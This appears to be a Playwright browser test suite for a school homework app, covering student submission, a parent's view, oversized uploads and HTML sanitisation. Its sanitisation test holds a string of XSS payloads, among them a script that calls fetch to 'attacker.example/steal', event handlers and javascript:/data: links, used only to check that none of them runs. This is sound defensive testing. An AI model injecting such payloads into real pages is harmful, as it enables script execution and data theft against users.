/**
 * Homework in the browser: a student answers a homework with a file and finds it in the archive; a
 * parent sees the child's two lists; a task whose HTML carries scripts and trap links runs nothing.
 */
import assert from 'node:assert/strict';

import type { Page } from 'playwright-core';

import {
  assertReachable,
  demoLogin,
  expectVisible,
  journey,
  login,
  nextFrames,
  openApp,
  setFault,
} from './harness';

const SUBMIT_PATH = '/testapi/public/v1/mobile/student/submithomework';

/** A tab's page of the homework lists, by the tab's name. */
function tabPage(page: Page, name: string) {
  return page.getByRole('tabpanel', { name, exact: true });
}

async function studentLogsIn(page: Page) {
  const student = demoLogin('student');
  await openApp(page);
  await login(page, { tab: 'Student Login', login: student.login, password: student.password });
}

journey(
  'a student answers a homework with a file, sees it confirmed and finds it in the archive',
  async ({ page, apiRequests }) => {
    await studentLogsIn(page);

    // The home's strip holds the current homework; a card opens one.
    const card = page.getByRole('button', { name: /^Mathematics Due / });
    await expectVisible(card);
    await expectVisible(page.getByRole('button', { name: /^Basic Science Due / }));
    await card.click();

    await expectVisible(page.getByRole('heading', { name: 'Mathematics' }));
    await expectVisible(page.getByText('Emeka Bello', { exact: true }));
    await expectVisible(page.getByText(/Solve each pair of equations by/));
    await expectVisible(page.getByText('elimination', { exact: true }));

    // Without an answer nothing is sent.
    await page.getByRole('button', { name: 'Submit', exact: true }).click();
    await expectVisible(page.getByText('Please enter answer to assignment'));
    assert.equal(apiRequests('submithomework').length, 0);
    // The message keeps clear of the bottom bar: its actions take touches at once.
    await assertReachable(
      page.getByRole('button', { name: 'Upload Document', exact: true }),
      'Upload Document',
    );
    await assertReachable(page.getByRole('button', { name: 'Submit', exact: true }), 'Submit');

    await page
      .getByLabel('Answer', { exact: true })
      .fill('x = 3, y = 1; x = 2, y = 3; x = 2, y = 3');

    // A real file chooser: the picked file's name becomes the label.
    const chooser = page.waitForEvent('filechooser');
    await page.getByRole('button', { name: 'Upload Document', exact: true }).click();
    await (
      await chooser
    ).setFiles({
      name: 'working.pdf',
      mimeType: 'application/pdf',
      buffer: Buffer.from('%PDF-1.4\n% the working of the three pairs\n'),
    });
    await expectVisible(page.getByRole('button', { name: 'working.pdf', exact: true }));

    await page.getByRole('button', { name: 'Submit', exact: true }).click();
    await expectVisible(page.getByText('Homework submitted', { exact: true }));
    const sent = apiRequests('submithomework');
    assert.deepEqual(
      sent.map((r) => [r.path, r.status]),
      [[SUBMIT_PATH, 200]],
    );
    assert.match(sent[0]?.headers['content-type'] ?? '', /^multipart\/form-data; boundary=/);

    // "Great!" opens the student shell; the homework is now in the archive.
    await page.getByRole('button', { name: 'Great!', exact: true }).click();
    await page.getByRole('button', { name: 'Homework', exact: true }).click();
    await expectVisible(page.getByRole('tab', { name: 'Archive' }));
    await expectVisible(tabPage(page, 'Homework').getByText('Basic Science', { exact: true }));
    assert.equal(
      await tabPage(page, 'Homework').getByText('Mathematics', { exact: true }).count(),
      0,
    );
    await page.getByRole('tab', { name: 'Archive' }).click();
    await expectVisible(tabPage(page, 'Archive').getByText('Mathematics', { exact: true }));
    assert.equal(
      await page.getByRole('tab', { name: 'Archive' }).getAttribute('aria-selected'),
      'true',
    );
    // Archive entries do not open.
    assert.equal(
      await tabPage(page, 'Archive')
        .getByRole('button', { name: /^Mathematics/ })
        .count(),
      0,
    );
  },
);

journey(
  "a parent sees the selected child's current homework and archive",
  async ({ page, apiRequests }) => {
    await openApp(page);
    await login(page, demoLogin('parent'));
    await expectVisible(page.getByText('Parent room', { exact: true }));

    await page.getByRole('button', { name: 'Homework', exact: true }).click();
    await expectVisible(page.getByRole('heading', { name: 'Homework' }));
    // The header names the child (the parent home below names it too, out of sight).
    await expectVisible(page.getByText('Chidi Okafor', { exact: true }).filter({ visible: true }));
    await expectVisible(page.getByText('JSS 2A', { exact: true }));

    const current = tabPage(page, 'Homework');
    // (Mathematics may have been handed in by the student's journey of this file.)
    await expectVisible(current.getByText('English Language', { exact: true }));
    await expectVisible(current.getByText('Basic Science', { exact: true }));
    // A parent opens nothing (the list's only button is its "Refresh").
    assert.equal(await current.getByRole('button', { name: /^(?!Refresh$)/ }).count(), 0);
    await current.getByText('Basic Science', { exact: true }).click();
    await nextFrames(page);
    assert.equal(await page.getByRole('button', { name: 'Submit' }).count(), 0);

    await page.getByRole('tab', { name: 'Archive' }).click();
    const archive = tabPage(page, 'Archive');
    await expectVisible(archive.getByText('Social Studies', { exact: true }));
    await expectVisible(archive.getByText('Computer Studies', { exact: true }));
    await expectVisible(archive.getByText(/^Submitted /).first());

    const lists = apiRequests('homework');
    assert.deepEqual(
      lists.map((r) => [r.path, JSON.parse(r.postData ?? '{}').otherAction, r.status]),
      [
        ['/testapi/public/v1/mobile/parent/child/homework', null, 200],
        ['/testapi/public/v1/mobile/parent/child/homework', 'submitted', 200],
      ],
    );
  },
);

/** A task written to run code and leave the app, in every usual spelling. */
const HOSTILE_TASK =
  '<p>Read chapter 4 carefully.</p>' +
  '<img src="x" onerror="alert(\'img\')">' +
  '<img src="data:image/svg+xml,%3Csvg xmlns=%22http://www.w3.org/2000/svg%22 onload=%22alert(1)%22/%3E">' +
  '<script>alert("script"); fetch("https://attacker.example/steal")</script>' +
  '<p onclick="alert(\'p\')">Then answer question 2.</p>' +
  '<p><a href="javascript:alert(\'link\')">Open the worksheet</a></p>' +
  '<p><a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">Open the answers</a></p>' +
  '<p><a href="&#106;avascript&colon;alert(2)">Encoded link</a></p>' +
  '<iframe src="https://attacker.example/frame"></iframe>' +
  '<style>body { background: url(https://attacker.example/bg.png) }</style>';

journey(
  'a task with scripts, event handlers and javascript: and data: links shows its text and runs nothing',
  async ({ page, baseUrl, requests }) => {
    await setFault({
      path: 'student/homework',
      times: 1,
      body: JSON.stringify({
        status: true,
        data: [
          {
            idx: '1',
            subjectname: 'Civic Education',
            creator: 'Funmilayo Adeyemi',
            duedate: 'Fri, 14 Mar 2025',
            assignment: HOSTILE_TASK,
          },
        ],
        message: 'Homework found',
      }),
    });
    const dialogs: string[] = [];
    page.on('dialog', (dialog) => {
      dialogs.push(dialog.message());
      void dialog.dismiss();
    });
    const popups: string[] = [];
    page.on('popup', (opened) => popups.push(opened.url()));

    await studentLogsIn(page);
    await page.getByRole('button', { name: /^Civic Education Due / }).click();

    await expectVisible(page.getByText('Read chapter 4 carefully.', { exact: true }));
    await expectVisible(page.getByText('Then answer question 2.', { exact: true }));
    const worksheet = page.getByText('Open the worksheet', { exact: true });
    await expectVisible(worksheet);

    // Nothing of the payloads reached the page.
    assert.equal(await page.locator('script:not([src])').filter({ hasText: 'alert' }).count(), 0);
    assert.equal(await page.locator('[onerror], [onload], [onclick]').count(), 0);
    assert.equal(await page.locator('iframe, object, embed').count(), 0);
    assert.equal(await page.locator('a[href^="javascript"], a[href^="data"]').count(), 0);
    assert.equal(await page.getByRole('link', { name: 'Open the worksheet' }).count(), 0);

    // Touching the former links opens nothing and goes nowhere.
    const address = page.url();
    await worksheet.click();
    await page.getByText('Open the answers', { exact: true }).click();
    await page.getByText('Encoded link', { exact: true }).click();
    await nextFrames(page);
    assert.equal(page.url(), address);
    assert.deepEqual(popups, []);
    assert.deepEqual(dialogs, []);

    // Every request went to the service itself (or stayed inside the page).
    const elsewhere = requests
      .map((r) => r.url)
      .filter((url) => !url.startsWith(`${baseUrl}/`) && !/^(data|blob):/.test(url));
    assert.deepEqual(elsewhere, []);
    assert.equal(requests.filter((r) => r.url.includes('attacker.example')).length, 0);
  },
);

journey(
  'a homework file the service refuses shows its message and keeps the answer and the file',
  async ({ page, apiRequests }) => {
    await studentLogsIn(page);
    await page.getByRole('button', { name: /^Basic Science Due / }).click();
    await expectVisible(page.getByRole('heading', { name: 'Basic Science' }));
    const answer = page.getByLabel('Answer', { exact: true });
    await answer.fill('x = 3, y = 1');

    // 11 MiB: more than the service takes.
    const chooser = page.waitForEvent('filechooser');
    await page.getByRole('button', { name: 'Upload Document', exact: true }).click();
    await (
      await chooser
    ).setFiles({
      name: 'scan.pdf',
      mimeType: 'application/pdf',
      buffer: Buffer.alloc(11 * 1024 * 1024, '%PDF-1.4\n'),
    });
    await expectVisible(page.getByRole('button', { name: 'scan.pdf', exact: true }));

    await page.getByRole('button', { name: 'Submit', exact: true }).click();
    await expectVisible(page.getByText('The file is too large', { exact: true }));
    assert.deepEqual(
      apiRequests('submithomework').map((r) => r.status),
      [400],
    );
    // Still this screen, with what was typed and picked.
    await expectVisible(page.getByRole('heading', { name: 'Basic Science' }));
    assert.equal(await answer.inputValue(), 'x = 3, y = 1');
    await expectVisible(page.getByRole('button', { name: 'scan.pdf', exact: true }));
    assert.equal(await page.getByText('Homework submitted', { exact: true }).count(), 0);
  },
);
